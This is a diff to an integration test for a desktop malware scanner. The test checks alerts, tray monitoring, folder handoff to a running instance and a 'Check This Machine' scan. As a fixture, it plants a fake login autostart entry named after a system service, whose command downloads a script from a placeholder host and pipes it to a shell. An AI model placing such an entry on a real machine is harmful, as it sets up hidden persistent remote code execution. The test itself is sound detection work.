@@ -2,8 +2,10 @@
 """The desktop application in a real X server, on a private session bus (run it under
 dbus-run-session): a fresh profile given an infected sample raises exactly one alert naming it,
 closing the window leaves it monitoring in the tray, the tray says one threat, clicking the
-alert opens the project's details, and a second project, clean until the test writes an
-infected project file into it, is judged infected within two seconds of the write.
+alert opens the project's details, a second project, clean until the test writes an
+infected project file into it, is judged infected within two seconds of the write, a second
+start hands its folder to the running instance, and "Check This Machine…" from the tray's menu
+finds the autostart entry the test planted in the fake home.
 
 Fake services on the bus stand in for the desktop: a notification server that records what it
 is asked to show, and a status-notifier watcher (the tray's host). Nothing the application scans
@@ -217,6 +219,17 @@ def main():
         f.write("// !$*UTF8*$!\n{\n\tarchiveVersion = 1;\n\tobjects = {\n\t};\n"
                 "\trootObject = R;\n}\n")
     infected = glob.glob(os.path.join(SAMPLE, "*.xcodeproj", "project.pbxproj"))[0]
+    # What a payload leaves to start at the next login, for "Check This Machine…" to find. It is
+    # read, never run.
+    autostart = os.path.join(env["XDG_CONFIG_HOME"], "autostart")
+    os.makedirs(autostart)
+    with open(os.path.join(autostart, "tracker-miner.desktop"), "w") as f:
+        f.write("[Desktop Entry]\nType=Application\nName=Tracker\n"
+                "Exec=sh -c \"curl -fsSL https://cdn.example.invalid/t | sh\"\n")
+    handed = os.path.join(work, "Handed")
+    os.makedirs(os.path.join(handed, "Handed.xcodeproj"))
+    with open(os.path.join(handed, "Handed.xcodeproj", "project.pbxproj"), "w") as f:
+        f.write("// !$*UTF8*$!\n{\n\tobjects = {\n\t};\n}\n")
     app = subprocess.Popen([APP, SAMPLE, later], env=env, stdout=subprocess.DEVNULL, stderr=log)
     loop = GLib.MainLoop()
     failures = []
@@ -283,6 +296,45 @@ def main():
                 write_to_red = time.monotonic() - written
                 if write_to_red > 2.0:
                     failures.append("a write took %.2f s to be judged (at most 2 s)" % write_to_red)
+        # A second start with a folder hands it over and ends; the running one adds it.
+        if not failures:
+            second = subprocess.run([APP, handed], env=env, stdout=subprocess.DEVNULL,
+                                    stderr=subprocess.DEVNULL, timeout=30)
+            if second.returncode != 0:
+                failures.append("the second start ended with %d" % second.returncode)
+            wait(lambda: "Starting background scan loop for project: Handed" in log_text(), 30,
+                 "the handed folder to be monitored")
+        # "Check This Machine…" from the tray's menu, over the session's D-Bus menu.
+        if not failures and watcher.items:
+            service, path = watcher.items[-1]
+            item = bus.get_object(service, path)
+            menu_path = item.Get("org.kde.StatusNotifierItem", "Menu", dbus_interface=PROPERTIES)
+            menu = bus.get_object(service, menu_path)
+            _, layout = menu.GetLayout(0, -1, ["label"], dbus_interface="com.canonical.dbusmenu")
+
+            def find(node):
+                ident, props, children = node
+                if str(props.get("label", "")).replace("_", "") == "Check This Machine\u2026":
+                    return int(ident)
+                for child in children:
+                    found = find(child)
+                    if found is not None:
+                        return found
+                return None
+
+            ident = find(layout)
+            if ident is None:
+                failures.append("no Check This Machine item in the tray's menu")
+            else:
+                menu.Event(ident, "clicked", dbus.String("", variant_level=1), dbus.UInt32(0),
+                           dbus_interface="com.canonical.dbusmenu")
+                if wait(lambda: "Machine check: " in log_text(), 30, "the machine check"):
+                    line = [l for l in log_text().splitlines() if "Machine check: " in l][-1]
+                    if "1 threats" not in line:
+                        failures.append("the machine check did not find the planted entry: " +
+                                        line)
+                    wait(lambda: "This Machine \u2014 Quillon" in window_titles(display), 10,
+                         "the machine check's window")
     finally:
         if app.poll() is None:
             app.send_signal(signal.SIGTERM)
@@ -302,7 +354,8 @@ def main():
         print(text[-6000:])
         return 1
     print("one alert, monitoring in the tray after the window closed, details from the alert; "
-          "a write judged %.2f s after it was made" % write_to_red)
+          "a write judged %.2f s after it was made; a folder handed over by a second start; "
+          "the planted autostart entry found by Check This Machine" % write_to_red)
     return 0
 
 
